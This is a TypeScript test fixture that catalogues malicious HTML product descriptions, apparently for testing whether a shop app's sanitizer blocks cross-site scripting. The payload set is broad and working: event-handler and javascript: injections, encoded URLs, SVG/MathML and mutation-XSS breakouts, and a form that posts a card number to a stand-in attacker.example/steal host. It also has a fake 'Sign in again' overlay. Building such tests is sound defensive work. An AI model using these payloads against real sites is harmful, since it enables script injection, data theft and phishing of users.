/**
 * Product descriptions that would run code, reach another host, navigate, or take over the page
 * if their markup reached it as written. Each one, when it works, sets `window.__xss`, asks for
 * a dialog, leaves the page or requests something from the attacker's host.
 */

/** What a working trick sets. */
export const SENTINEL = '__xss';
/** The host a working trick reaches. */
export const ATTACKER_HOST = 'attacker.example';
/** The text of the element a trick needs tapped. */
export const TAP_TEXT = 'Tap here';

/**
 * One piece of markup together with what a test needs to report it and set it off. `tap` can only
 * be true or absent, never false, so a truthiness check is enough. An entry without it is expected
 * to act by itself once rendered, with no help from the test.
 */
export interface HostileDescription {
  /**
   * Shared by all rows of one `table` call. Names are unique only within a category: 'a
   * javascript: link' stands both under the links and under SVG, so a test title needs both parts
   * to stay distinct.
   */
  readonly category: string;
  /**
   * Describes the form of the markup, not the expected result, which is the same for every row:
   * none of the effects listed at the top may happen.
   */
  readonly name: string;
  /**
   * Kept exactly as a product feed could deliver it. Several rows are left unclosed or wrongly
   * nested on purpose, because what matters is the tree a parser builds while repairing them.
   * Tidying such a row, closing its tags or changing its quotes can turn it into a different and
   * harmless case.
   */
  readonly html: string;
  /** The trick needs a tap on the element reading `TAP_TEXT`. */
  readonly tap?: true;
}

/**
 * Stands in quoted attributes, unquoted attributes, script bodies and addresses alike, so it must
 * contain no blank, quote or angle bracket: a blank would end an unquoted `onerror` value early.
 * It must also not start with a digit or a letter from a to f, because in the row of hex
 * references without semicolons it directly follows `&#x3a`, and such a character would be read as
 * part of that number. The row 'a handler written as references' spells the sentinel's name out
 * and has to be changed by hand if the name changes.
 */
const RUN = `window.${SENTINEL}=1`;
/**
 * A frame has a window of its own, so setting the sentinel there would go unnoticed by a test
 * watching the page. Frame rows therefore write to the embedding window. The data: page behind a
 * link is no child frame and writes through `opener` instead.
 */
const PARENT_RUN = `parent.${SENTINEL}=1`;
/**
 * Has no trailing slash, so each row adds its own path, such as `/frame` or `/steal`, and a
 * recorded request shows which row caused it. The base row adds only a slash: there the relative
 * `pixel.png` resolves to `/pixel.png` on this host.
 */
const ATTACKER = `https://${ATTACKER_HOST}`;
/**
 * A short name that keeps the rows below readable. Each row marked 'tap' must contain this text
 * once, since that is how a test finds the element to tap; without it the row could not be set
 * off.
 */
const TAP = TAP_TEXT;

/** "javascript:" written character by character as numeric references of the given form. */
const encodedJavascript = (reference: (code: number) => string) =>
  [...'javascript:'].map((char) => reference(char.charCodeAt(0))).join('');

/**
 * Turns compact rows into entries, in order, and writes the shared category into each. The
 * optional third element becomes `tap: true`; without it the key is left out entirely instead of
 * being set to undefined. For example, the category 'SVG' with the row 'a load handler' gives an
 * object with three keys, and adding 'tap' gives a fourth. The literal type makes a misspelt
 * marker a compile error.
 */
const table = (
  category: string,
  rows: readonly (readonly [name: string, html: string, tap?: 'tap'])[],
): HostileDescription[] =>
  rows.map(([name, html, tap]) => ({ category, name, html, ...(tap ? { tap: true } : {}) }));

/**
 * One flat list, built once when the module loads, so tests can loop over it without knowing the
 * categories. The encoded rows differ only in how they write each character: the letter j, code
 * 106, becomes `&#106;`, `&#x6a` or `&#0000106`. Where the semicolon is missing, the next
 * ampersand ends the number. In the escaped style row the backslash is doubled for the template
 * string; the markup holds `u\72 l(`, which CSS reads as `url(`, with the blank ending the escape.
 */
export const HOSTILE_DESCRIPTIONS: readonly HostileDescription[] = [
  ...table('script and event handlers', [
    ['a script element', `<script>${RUN}</script>`],
    ['an image error handler', `<img src="x" onerror="${RUN}">`],
    ['a handler in mixed case', `<IMG SRC="x" OnErRoR="${RUN}">`],
    ['a handler written as references', `<img src="x" onerror="&#119;&#105;&#110;dow.__xss=1">`],
    ['a tap handler', `<p onclick="${RUN}">${TAP}</p>`, 'tap'],
    ['a body load handler', `<body onload="${RUN}">`],
    [
      'an open details toggle',
      `<details open ontoggle="${RUN}"><summary>More</summary>x</details>`,
    ],
    ['an autofocused field', `<input autofocus onfocus="${RUN}">`],
    ['a media source error', `<video><source src="x" onerror="${RUN}"></video>`],
    ['a style sheet load handler', `<style onload="${RUN}"></style>`],
    ['a marquee start handler', `<marquee onstart="${RUN}">News</marquee>`],
    ['an object with a script address', `<object data="javascript:${RUN}"></object>`],
    ['an embed with a script address', `<embed src="javascript:${RUN}">`],
  ]),
  ...table('javascript: and data: links', [
    ['a javascript: link', `<a href="javascript:${RUN}">${TAP}</a>`, 'tap'],
    ['mixed case and blanks', `<a href="  JaVaScRiPt:${RUN}">${TAP}</a>`, 'tap'],
    ['a tab and a line break inside', `<a href="java&#9;scr&#10;ipt:${RUN}">${TAP}</a>`, 'tap'],
    ['a leading control character', `<a href="&#14;javascript:${RUN}">${TAP}</a>`, 'tap'],
    [
      'a data: page',
      `<a href="data:text/html,&lt;script&gt;opener.${SENTINEL}=1&lt;/script&gt;">${TAP}</a>`,
      'tap',
    ],
    [
      'a base64 data: page',
      `<a href="data:text/html;base64,PHNjcmlwdD5hbGVydCgxKTwvc2NyaXB0Pg==">${TAP}</a>`,
      'tap',
    ],
    ['a vbscript: link', `<a href="vbscript:msgbox(1)">${TAP}</a>`, 'tap'],
    [
      'an image map area',
      `<map name="m"><area shape="rect" coords="0,0,200,200" href="javascript:${RUN}"></map>` +
        '<img src="x" usemap="#m" width="200" height="200">',
    ],
  ]),
  ...table('entity-encoded javascript: URLs', [
    [
      'decimal references',
      `<a href="${encodedJavascript((c) => `&#${c};`)}${RUN}">${TAP}</a>`,
      'tap',
    ],
    [
      'hex references without semicolons',
      `<a href="${encodedJavascript((c) => `&#x${c.toString(16)}`)}${RUN}">${TAP}</a>`,
      'tap',
    ],
    [
      'zero-padded references',
      `<a href="${encodedJavascript((c) => `&#${String(c).padStart(7, '0')}`)}${RUN}">${TAP}</a>`,
      'tap',
    ],
    ['a named colon', `<a href="javascript&colon;${RUN}">${TAP}</a>`, 'tap'],
    ['a named tab inside', `<a href="jav&Tab;ascript:${RUN}">${TAP}</a>`, 'tap'],
  ]),
  ...table('SVG', [
    ['a load handler', `<svg onload="${RUN}"></svg>`],
    ['a script inside', `<svg><script>${RUN}</script></svg>`],
    ['a script by address', `<svg><script href="data:,${RUN}"></script></svg>`],
    [
      'a javascript: link',
      `<svg width="200" height="40"><a xlink:href="javascript:${RUN}"><text x="10" y="20">${TAP}</text></a></svg>`,
      'tap',
    ],
    [
      'an animated link address',
      `<svg width="200" height="40"><a><animate attributeName="href" values="javascript:${RUN}"/>` +
        `<text x="10" y="20">${TAP}</text></a></svg>`,
      'tap',
    ],
    [
      'an animation begin handler',
      `<svg><animate onbegin="${RUN}" attributeName="x" dur="1s"/></svg>`,
    ],
    ['a handler set by animation', `<svg><set attributeName="onload" to="${RUN}"/></svg>`],
    [
      'HTML in a foreign object',
      `<svg><foreignObject><img src="x" onerror="${RUN}"></foreignObject></svg>`,
    ],
    [
      'a used document with a handler',
      `<svg><use href="data:image/svg+xml,&lt;svg id='x' xmlns='http://www.w3.org/2000/svg'&gt;` +
        `&lt;image href='x' onerror='${RUN}'/&gt;&lt;/svg&gt;#x"/></svg>`,
    ],
    ['an image from another host', `<svg><image href="${ATTACKER}/svg-image"/></svg>`],
  ]),
  ...table('MathML', [
    [
      'a style in a glyph in a table',
      `<math><mtext><table><mglyph><style><img src="x" onerror="${RUN}">`,
    ],
    [
      'an action link',
      `<math><maction actiontype="statusline" xlink:href="javascript:${RUN}"><mi>${TAP}</mi></maction></math>`,
      'tap',
    ],
    ['a math link', `<math href="javascript:${RUN}"><mi>${TAP}</mi></math>`, 'tap'],
    [
      'HTML in an annotation',
      `<math><annotation-xml encoding="text/html"><img src="x" onerror="${RUN}"></annotation-xml></math>`,
    ],
  ]),
  ...table('templates', [
    ['a handler in a template', `<template><img src="x" onerror="${RUN}"></template>`],
    [
      'a script in nested templates',
      `<template><template><script>${RUN}</script></template></template>`,
    ],
    [
      'a handler in a template in a template',
      `<template><s><template><img src="x" onerror="${RUN}"></template></s></template>`,
    ],
    [
      'a declarative shadow root',
      `<div><template shadowrootmode="open"><img src="x" onerror="${RUN}"></template></div>`,
    ],
  ]),
  ...table('mutation XSS', [
    [
      'a noscript breakout',
      `<noscript><p title="</noscript><img src=x onerror=${RUN}>"></noscript>`,
    ],
    ['a title breakout', `<title><img title="</title><img src=x onerror=${RUN}>"></title>`],
    [
      'a textarea breakout',
      `<textarea><img title="</textarea><img src=x onerror=${RUN}>"></textarea>`,
    ],
    ['a noembed breakout', `<noembed><img title="</noembed><img src=x onerror=${RUN}>"></noembed>`],
    ['an xmp breakout', `<xmp><img title="</xmp><img src=x onerror=${RUN}>"></xmp>`],
    ['a style breakout from SVG', `<svg></p><style><a id="</style><img src=x onerror=${RUN}>">`],
    [
      'namespace confusion through nested forms',
      `<form><math><mtext></form><form><mglyph><style></math><img src=x onerror="${RUN}">`,
    ],
    [
      'namespace confusion through SVG in MathML',
      `<math><mtext><h1><a><h6></a></h6><mglyph><svg><mtext><style><a title="</style><img src=x onerror=${RUN}>"></style></h1>`,
    ],
    ['a comment breakout', `<!--><img src=x onerror="${RUN}">-->`],
    ['a CDATA section in SVG', `<svg><![CDATA[><img src=x onerror="${RUN}">]]></svg>`],
    [
      'a comment in a style in a select',
      `<select><template><style><!--</style><a rel="--></template><img src=x onerror=${RUN}>"></a></style></template></select>`,
    ],
  ]),
  ...table('frames', [
    ['a srcdoc script', `<iframe srcdoc="<script>${PARENT_RUN}</script>"></iframe>`],
    ['a srcdoc handler', `<iframe srcdoc="&lt;img src=x onerror=${PARENT_RUN}&gt;"></iframe>`],
    ['a javascript: frame', `<iframe src="javascript:${PARENT_RUN}"></iframe>`],
    ['a frame from another host', `<iframe src="${ATTACKER}/frame"></iframe>`],
    ['an object from another host', `<object data="${ATTACKER}/object"></object>`],
  ]),
  ...table('forms', [
    [
      'a form that posts elsewhere',
      `<form action="${ATTACKER}/steal" method="post"><input name="card" value="4111">` +
        `<button>${TAP}</button></form>`,
      'tap',
    ],
    [
      'a javascript: form action',
      `<form action="javascript:${RUN}"><button>${TAP}</button></form>`,
      'tap',
    ],
    [
      'a javascript: button action',
      `<form><button formaction="javascript:${RUN}">${TAP}</button></form>`,
      'tap',
    ],
  ]),
  ...table('meta refresh', [
    ['to a javascript: address', `<meta http-equiv="refresh" content="0;url=javascript:${RUN}">`],
    ['to another host', `<meta http-equiv="refresh" content="0;url=${ATTACKER}/refresh">`],
    [
      'to a data: page',
      `<meta http-equiv="refresh" content="0;url=data:text/html,&lt;script&gt;${RUN}&lt;/script&gt;">`,
    ],
  ]),
  ...table('base href', [
    ['a base on another host', `<base href="${ATTACKER}/"><img src="pixel.png" alt="">`],
  ]),
  ...table('CSS', [
    [
      'a style attribute address',
      `<p style="background-image:url(${ATTACKER}/style-attribute)">x</p>`,
    ],
    [
      'an escaped style attribute address',
      `<p style="background:u\\72 l(${ATTACKER}/escaped)">x</p>`,
    ],
    ['a style sheet address', `<style>p{background:url(${ATTACKER}/style-element)}</style>`],
    ['a style sheet import', `<style>@import url("${ATTACKER}/import.css");</style>`],
    ['a linked style sheet', `<link rel="stylesheet" href="${ATTACKER}/link.css">`],
    ['an expression', `<p style="width:expression(${RUN})">x</p>`],
    ['a style sheet hiding the app', '<style>#root{display:none}</style>'],
    [
      'an element covering the app',
      '<p style="position:fixed;inset:0;z-index:2147483647;background:#fff">Sign in again</p>',
    ],
  ]),
  ...table('DOM clobbering', [
    ['a named image', `<img name="${SENTINEL}" src="x">`],
    ['a link with an id', `<a id="${SENTINEL}" href="https://shop.example/">x</a>`],
  ]),
];
